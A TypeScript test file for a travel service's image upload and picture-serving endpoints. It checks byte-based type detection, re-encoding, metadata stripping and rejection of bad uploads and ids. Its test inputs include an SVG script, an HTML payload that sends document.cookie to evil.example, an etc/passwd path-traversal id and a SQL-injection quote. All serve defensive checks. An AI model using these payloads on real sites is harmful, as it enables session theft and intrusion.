// @vitest-environment node
// Uploads on the travel service's envelope and the picture service that serves them back.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { FastifyInstance } from 'fastify'
import sharp from 'sharp'
import { list, message } from '@contract/catalogue'
import { TINY } from './testing/pictures'

import { loadPicture, storePicture } from './pictures'
import type { DB } from './db'
import { handle, type Module } from './module'
import { buildTestApp, ENDPOINTS, multipartBody, skeletonModules, type FilePart, DATABASE_HOOK_MS } from './testing'

/**
 * Each of these is a whole picture of one pixel by one, so the copy served back can be checked
 * against width 1 and height 1.
 */
const { png: PNG, gif: GIF, jpeg: JPEG } = TINY

/**
 * The reply hands back what the handler found in its files: the field names, the types and the ids
 * of the stored pictures. The tests see the server's view of an upload through it, without
 * reaching into the handler.
 */
const UPLOAD = message({
  name: 'TEST_UPLOAD',
  service: 'travel',
  request: { note: 'string' },
  reply: { result: 'boolean', keys: list('string'), types: list('string'), ids: list('string') },
  upload: true,
})

let calls = 0
const uploadModule: Module = {
  name: 'test-upload',
  handlers: [
    handle(UPLOAD, async (_b, ctx) => {
      calls++
      const ids: string[] = []
      for (const f of ctx.files) ids.push(await storePicture(ctx.db, f.data, f.mimetype))
      return { result: true, keys: ctx.files.map((f) => f.field), types: ctx.files.map((f) => f.mimetype), ids }
    }),
  ],
}

let app: FastifyInstance
let db: DB
beforeAll(async () => {
  ;({ app, db } = await buildTestApp({ dbFile: ':memory:', modules: skeletonModules, extraModules: [uploadModule] }))
}, DATABASE_HOOK_MS)
afterAll(() => app.close())

/**
 * Packs the files with a fixed message into one multipart request for the travel endpoint. The
 * type names the message defined above, and jsonStr carries its fields as a JSON text. The request
 * is injected, so no port is opened.
 */
async function upload(files: FilePart[]) {
  const body = await multipartBody({ type: 'REQ_TEST_UPLOAD', jsonStr: JSON.stringify({ note: '路口积水' }) }, files)
  return app.inject({ method: 'POST', url: ENDPOINTS.travel, ...body })
}

const pictureCount = async () => (await db.q.selectFrom('pictures').select((e) => e.fn.countAll<number>().as('n')).executeTakeFirstOrThrow()).n

describe('an upload', () => {
  it('is stored and served back by the picture service, each picture with the type its bytes show', async () => {
    const r = await upload([
      { field: 'uploadkey1', data: PNG, type: 'image/png' },
      { field: 'uploadkey2', data: JPEG, type: 'application/octet-stream' },
      { field: 'uploadkey3', data: GIF, type: 'image/jpeg' },
      // a part that declares no type arrives as text/plain; its bytes decide
      { field: 'uploadkey4', data: JPEG, type: 'text/plain' },
    ])
    expect(r.statusCode).toBe(200)
    const data = JSON.parse(r.json<{ jsonStr: string }>().jsonStr) as { keys: string[]; types: string[]; ids: string[] }
    expect(data.keys).toEqual(['uploadkey1', 'uploadkey2', 'uploadkey3', 'uploadkey4'])
    expect(data.types).toEqual(['image/png', 'image/jpeg', 'image/gif', 'image/jpeg'])
    for (const [i, format] of ['png', 'jpeg', 'gif', 'jpeg'].entries()) {
      const pic = await app.inject({ method: 'GET', url: '/travel/app/pic/showPic?id=' + data.ids[i] })
      expect(pic.statusCode).toBe(200)
      expect(pic.headers['content-type']).toBe(data.types[i])
      // Kept as encoded anew: the same picture, of the same type and size.
      expect(await sharp(pic.rawPayload).metadata()).toMatchObject({ format, width: 1, height: 1 })
      expect(pic.headers['cache-control']).toMatch(/immutable/)
      expect(pic.headers['x-content-type-options']).toBe('nosniff')
      const again = await app.inject({
        method: 'GET',
        url: '/travel/app/pic/showPic?id=' + data.ids[i],
        headers: { 'if-none-match': String(pic.headers.etag) },
      })
      expect(again.statusCode).toBe(304)
      expect(again.rawPayload.length).toBe(0)
    }
  })

  it('with one picture that is not an image stores none of them and never reaches the handler', async () => {
    const before = [await pictureCount(), calls]
    const r = await upload([
      { field: 'uploadkey1', data: PNG, type: 'image/png' },
      { field: 'uploadkey2', data: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), type: 'image/svg+xml' },
    ])
    expect(r.statusCode).toBe(415)
    expect(r.json()).toEqual({ result: false, msg: '只能上传图片（JPEG、PNG、GIF 或 WebP）' })
    expect([await pictureCount(), calls]).toEqual(before)
  })
})

/** A photo as a phone takes it: noise, so that it is no trivial file, and the camera's metadata with the place. */
async function photo(width = 64, height = 48) {
  // The pixels are made lying down, 64 wide and 48 high. Orientation 6 asks a viewer to turn them
  // a quarter, so the upright picture is 48 wide and 64 high, the size expected of the kept copy.
  return (
    sharp({ create: { width, height, channels: 3, background: '#3a6ea5', noise: { type: 'gaussian', mean: 128, sigma: 30 } } })
      .jpeg({ quality: 90 })
      // Turned a quarter: the phone was held upright.
      .withMetadata({ orientation: 6 })
      .withExifMerge({
        IFD0: { Make: 'PhoneMaker', Model: 'Phone 7' },
        IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '31/1 14/1 2/1', GPSLongitudeRef: 'E', GPSLongitude: '121/1 28/1 5/1' },
      })
      .toBuffer()
  )
}

/** Two frames of two colours. */
async function animatedGif() {
  // Makes a GIF of a single frame, 4 wide and 8 high. The two colours differ so that the frames
  // are not the same picture twice.
  const frame = (background: string) =>
    sharp({ create: { width: 4, height: 8, channels: 4, background } })
      .gif()
      .toBuffer()
  // Joining with animated set makes the inputs successive frames of one GIF. Each stays 4 by 8.
  return sharp([await frame('#f00'), await frame('#00f')], { join: { animated: true } })
    .gif()
    .toBuffer()
}

/**
 * Used in two ways: after the first bytes of a picture it makes a file that does not decode, and
 * after a whole photo it is a tail that must be gone from the kept copy.
 */
const HTML = Buffer.from('<!doctype html><html><body><script>document.location="https://evil.example/?c="+document.cookie</script></body></html>')

describe('every uploaded picture', () => {
  it.each<[string, () => Promise<Buffer>, number, string]>([
    ["a JPEG's first bytes, then HTML", async () => Buffer.concat([JPEG.subarray(0, 20), HTML]), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
    ["a PNG's first bytes, then HTML", async () => Buffer.concat([PNG.subarray(0, 16), HTML]), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
    ["a GIF's first bytes, then HTML", async () => Buffer.concat([GIF.subarray(0, 13), HTML]), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
    ["a WebP's first bytes, then HTML", async () => Buffer.concat([TINY.webp.subarray(0, 12), HTML]), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
    ['a photo cut off half way', async () => (await photo()).subarray(0, 700), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
    ['a TIFF, which the library reads but the services do not take', async () => sharp(PNG).tiff().toBuffer(), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
    [
      'a picture of too many pixels',
      async () =>
        sharp({ create: { width: 9000, height: 8000, channels: 3, background: '#fff' } })
          .png({ compressionLevel: 9 })
          .toBuffer(),
      413,
      '图片过大',
    ],
  ])('is refused when it does not decode as what it says: %s', async (_what, make, status, msg) => {
    const before = [await pictureCount(), calls]
    const r = await upload([
      { field: 'uploadkey1', data: PNG, type: 'image/png' },
      { field: 'uploadkey2', data: await make(), type: 'image/jpeg' },
    ])
    expect(r.statusCode).toBe(status)
    expect(r.json()).toEqual({ result: false, msg })
    expect([await pictureCount(), calls]).toEqual(before)
  })

  it.each<[string, () => Promise<Buffer>, string, { width: number; height: number }]>([
    ['a photo with its camera and place in its metadata', () => photo(), 'image/jpeg', { width: 48, height: 64 }],
    ['a photo with HTML after its end', async () => Buffer.concat([await photo(), HTML]), 'image/jpeg', { width: 48, height: 64 }],
    [
      'a PNG with a text of its own',
      () =>
        sharp(PNG)
          .png()
          .withMetadata()
          .withExif({ IFD0: { ImageDescription: 'home address' } })
          .toBuffer(),
      'image/png',
      { width: 1, height: 1 },
    ],
    ['an animated GIF', animatedGif, 'image/gif', { width: 4, height: 8 }],
    ['a WebP', async () => TINY.webp, 'image/webp', { width: 1, height: 1 }],
  ])('is kept encoded anew, without its metadata: %s', async (_what, make, type, size) => {
    const sent = await make()
    const r = await upload([{ field: 'uploadkey1', data: sent, type: 'image/jpeg' }])
    expect(r.statusCode).toBe(200)
    const data = JSON.parse(r.json<{ jsonStr: string }>().jsonStr) as { types: string[]; ids: string[] }
    expect(data.types).toEqual([type])
    const kept = (await app.inject({ method: 'GET', url: '/travel/app/pic/showPic?id=' + data.ids[0] })).rawPayload
    const meta = await sharp(kept, { animated: true }).metadata()
    // Upright as the camera said, whole, and with nothing of the camera, the place or the page.
    expect({ width: meta.width, height: meta.pageHeight ?? meta.height }).toEqual(size)
    expect([meta.exif, meta.xmp, meta.iptc, meta.orientation]).toEqual([undefined, undefined, undefined, undefined])
    expect(kept.includes('PhoneMaker')).toBe(false)
    expect(kept.includes('<script')).toBe(false)
    expect(kept.includes('home address')).toBe(false)
    if (type === 'image/gif') expect(meta.pages).toBe(2)
  })
})

describe('the picture service', () => {
  // The id passes the check of its form, so the answer is 404. The malformed ids in the next test
  // get 400 instead.
  it('answers 404 for an id of the right shape that is not stored', async () => {
    const r = await app.inject({ method: 'GET', url: '/travel/app/pic/showPic?id=0123456789abcdef01234567' })
    expect(r.statusCode).toBe(404)
    expect(r.json()).toEqual({ result: false, msg: '没有这张图片' })
  })

  // The second value is put straight after the path, so it brings its own question mark, or none
  // in the first row. The long id has 65 characters of a permitted kind, which leaves its length
  // as the one thing wrong. An id given twice does not reach the service as one plain string.
  it.each([
    ['no id', ''],
    ['an empty id', '?id='],
    ['a path', '?id=..%2F..%2Fetc%2Fpasswd'],
    ['an id far too long', '?id=' + 'a'.repeat(65)],
    ['an id given twice', '?id=a&id=b'],
    ['a quote', '?id=a%27%20OR%201%3D1'],
  ])('refuses %s', async (_what, query) => {
    const r = await app.inject({ method: 'GET', url: '/travel/app/pic/showPic' + query })
    expect(r.statusCode).toBe(400)
    expect(r.json()).toEqual({ result: false, msg: '图片编号格式错误' })
  })

  it('keeps only real images under ids of the right shape', async () => {
    await expect(storePicture(db, Buffer.from('GIF8'), 'image/gif')).rejects.toThrow(/not a JPEG/)
    await expect(storePicture(db, PNG, 'image/png', 'news/1')).rejects.toThrow(/bad picture id/)
    expect(await storePicture(db, PNG, 'image/png', 'slide-1')).toBe('slide-1')
    await expect(storePicture(db, GIF, 'image/gif', 'slide-1')).rejects.toThrow()
    expect(await loadPicture(db, 'slide-1')).toMatchObject({ mime: 'image/png' })
  })
})
